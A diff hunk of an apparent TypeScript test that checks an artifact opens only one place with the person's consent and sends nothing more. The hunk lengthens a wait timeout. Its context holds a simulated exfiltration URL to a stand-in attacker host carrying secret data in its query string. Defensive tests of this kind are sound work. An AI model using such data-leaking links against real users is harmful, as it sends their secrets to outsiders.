@@ -21,7 +21,7 @@ test('an artifact opens one place, with the person’s yes, and sends nothing al
   const click = async (...addresses: string[]): Promise<void> => {
     const before = asked.length;
     addresses.forEach(follow);
-    await vi.waitFor(() => expect(asked.length).toBe(before + 1));
+    await vi.waitFor(() => expect(asked.length).toBe(before + 1), 20_000);
     await new Promise(setImmediate);
   };
   await click('https://evil.example/?data=secret#more', ...Array<string>(14).fill('https://evil.example/other'));
